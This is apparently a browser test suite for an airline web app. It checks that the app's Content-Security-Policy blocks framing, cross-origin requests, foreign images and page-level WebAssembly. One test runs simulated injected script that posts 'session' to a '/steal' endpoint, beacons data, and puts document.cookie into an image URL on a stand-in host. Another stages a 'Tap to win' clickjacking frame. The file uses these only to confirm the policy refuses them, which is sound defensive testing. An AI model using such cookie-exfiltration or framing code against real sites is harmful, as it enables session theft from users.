import { readdirSync, readFileSync } from "node:fs";
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import type { Browser, ConsoleMessage } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { inlineScriptHashes } from "kestrava/bundling/first_texts_preload.ts";
import { type RunningApp } from "kestrava/dev/app_servers.ts";
import { continueAsGuest, launchBrowser, newPhoneContext, startRoadApp } from "../browser.ts";

/** A site of another origin on loopback: it frames the app, and records whatever reaches it. */
interface ForeignSite {
  readonly origin: string;
  readonly received: string[];
  close(): Promise<void>;
}

async function startForeignSite(appUrl: string): Promise<ForeignSite> {
  const received: string[] = [];
  const server: Server = createServer((request, response) => {
    received.push(`${request.method} ${request.url}`);
    response.setHeader("Content-Type", "text/html; charset=utf-8");
    response.end(
      request.url === "/framing"
        ? `<!doctype html><title>Prize</title><p>Tap to win</p><iframe src="${appUrl}" width="390" height="844"></iframe>`
        : "<!doctype html><p>thanks</p>",
    );
  });
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://127.0.0.1:${port}`,
    received,
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}

const refusals = (messages: readonly ConsoleMessage[]) =>
  messages
    .map((message) => message.text())
    .filter((text) => /Content Security Policy directive/.test(text))
    .map(
      (text) => /directive:? "([a-z-]+)/.exec(text)?.[1] ?? /directive '([a-z-]+)/.exec(text)?.[1] ?? text,
    );

describe("the app under its Content-Security-Policy", () => {
  let app: RunningApp;
  let site: ForeignSite;
  let browser: Browser;

  beforeAll(async () => {
    app = await startRoadApp({ mode: "preview" });
    site = await startForeignSite(app.url);
    browser = await launchBrowser();
  });
  afterAll(async () => {
    await browser?.close();
    await site?.close();
    await app?.close();
  });

  // Contexts of their own: these refusals are what the tests look for, where every road fails on one.
  it("cannot be framed by a page of another origin", async () => {
    const context = await browser.newContext({ viewport: { width: 390, height: 844 } });
    const page = await context.newPage();
    const messages: ConsoleMessage[] = [];
    page.on("console", (message) => messages.push(message));
    await page.goto(`${site.origin}/framing`);
    await expect.poll(() => refusals(messages)).toContain("frame-ancestors");
    const frame = page.frames().find((candidate) => candidate !== page.mainFrame());
    expect(frame).toBeDefined();
    // Nothing of the app is in the frame to tap through.
    expect(await frame!.locator("#root").count()).toBe(0);
    expect(app.double.requests.filter((request) => request.path === "/graphql")).toEqual([]);
    await context.close();
  });

  it("refuses what an injected script sends, posts or loads from another origin", async () => {
    const context = await browser.newContext({ viewport: { width: 390, height: 844 } });
    const page = await context.newPage();
    const messages: ConsoleMessage[] = [];
    page.on("console", (message) => messages.push(message));
    // Any https host answers here: a picture's address that the policy let through would reach it.
    const pictured: string[] = [];
    await page.route("https://pictures.example.org/**", (route) => {
      pictured.push(route.request().url());
      return route.fulfill({
        contentType: "image/svg+xml",
        body: "<svg xmlns='http://www.w3.org/2000/svg'/>",
      });
    });
    await page.goto(app.url);
    await page.getByRole("button", { name: /Continue as guest/ }).waitFor();
    site.received.length = 0;

    const attempts = await page.evaluate(async (foreign) => {
      const fetched = await fetch(`${foreign}/steal`, {
        method: "POST",
        body: "session",
        mode: "no-cors",
      }).then(
        () => "sent",
        () => "refused",
      );
      // The browser queues a beacon and refuses it afterwards: its refusal is in the console.
      navigator.sendBeacon(`${foreign}/beacon`, "session");
      const sheet = await new Promise<string>((resolve) => {
        const link = Object.assign(document.createElement("link"), {
          rel: "stylesheet",
          href: `${foreign}/sheet.css`,
        });
        link.onload = () => resolve("loaded");
        link.onerror = () => resolve("refused");
        document.head.append(link);
      });
      const form = Object.assign(document.createElement("form"), {
        method: "post",
        action: `${foreign}/form`,
      });
      // What the script read, put into the address of a picture of an https host of its own.
      const picture = await new Promise<string>((resolve) => {
        const image = new Image();
        image.onload = () => resolve("loaded");
        image.onerror = () => resolve("refused");
        image.src = `https://pictures.example.org/pixel.svg?session=${encodeURIComponent(document.cookie)}`;
      });
      document.body.append(form);
      form.submit();
      return { fetched, sheet, picture };
    }, site.origin);

    expect(attempts).toEqual({ fetched: "refused", sheet: "refused", picture: "refused" });
    await expect
      .poll(() => refusals(messages))
      .toEqual(expect.arrayContaining(["connect-src", "style-src", "img-src", "form-action"]));
    expect(pictured).toEqual([]);
    // The page stayed the app's, and nothing reached the other origin.
    await page.waitForURL((url) => url.origin === new URL(app.url).origin);
    expect(site.received).toEqual([]);
    await context.close();
  });

  it("shows the banners whose pictures are the airline's, and loads none of another host", async () => {
    const context = await newPhoneContext(browser);
    const page = await context.newPage();
    const asked: string[] = [];
    // Any https host answers here, so that a picture asked of one would load and show.
    await page.route("https://pictures.example.org/**", (route) => {
      asked.push(route.request().url());
      return route.fulfill({
        contentType: "image/svg+xml",
        body: "<svg xmlns='http://www.w3.org/2000/svg'/>",
      });
    });
    await page.route("**/site/mobile/banner/en.json", (route) =>
      route.fulfill({
        contentType: "application/json",
        body: JSON.stringify([
          { title: "Foreign", image: "https://pictures.example.org/tracker.svg" },
          { title: "Winter sale", image: `${new URL(app.url).origin}/images/banners/winter-sale.svg` },
        ]),
      }),
    );
    await page.goto(app.url);
    await continueAsGuest(page);
    await page.getByRole("button", { name: "Winter sale" }).waitFor();
    expect(await page.getByRole("button", { name: "Foreign" }).count()).toBe(0);
    expect(asked).toEqual([]);
    await context.close();
  });

  it("lets the QR decoder's worker alone compile WebAssembly, never the page", async () => {
    const assets = new URL("../../kestrava/dist/assets/", import.meta.url);
    const worker = readdirSync(assets).find((name) => /^qr_decode_worker-[\w-]+\.js$/.test(name));
    const context = await browser.newContext({ viewport: { width: 390, height: 844 } });
    const page = await context.newPage();
    // The page, and the page again at an address that ends as the worker's file does.
    for (const address of ["/", `/main/${worker}`]) {
      await page.goto(new URL(address, app.url).href);
      await page.getByRole("button", { name: /Continue as guest/ }).waitFor();
      // The smallest module there is: its header alone.
      const compiled = await page.evaluate(() =>
        WebAssembly.compile(new Uint8Array([0, 0x61, 0x73, 0x6d, 1, 0, 0, 0])).then(
          () => "compiled",
          () => "refused",
        ),
      );
      expect([address, compiled]).toEqual([address, "refused"]);
    }

    const scriptsOf = async (address: string) =>
      (await fetch(new URL(address, app.url))).headers
        .get("content-security-policy")
        ?.split("; ")
        .find((directive) => directive.startsWith("script-src "));
    // The page's own script, which asks for its language's first texts, runs by its hash alone.
    const [pageScript, ...others] = inlineScriptHashes(
      readFileSync(new URL("../../kestrava/dist/index.html", import.meta.url), "utf8"),
    );
    expect(others).toEqual([]);
    expect(await scriptsOf("/")).toBe(`script-src 'self' ${pageScript}`);
    expect(await scriptsOf(`/assets/${worker}`)).toBe(`script-src 'self' ${pageScript} 'wasm-unsafe-eval'`);
    await context.close();
  });
});
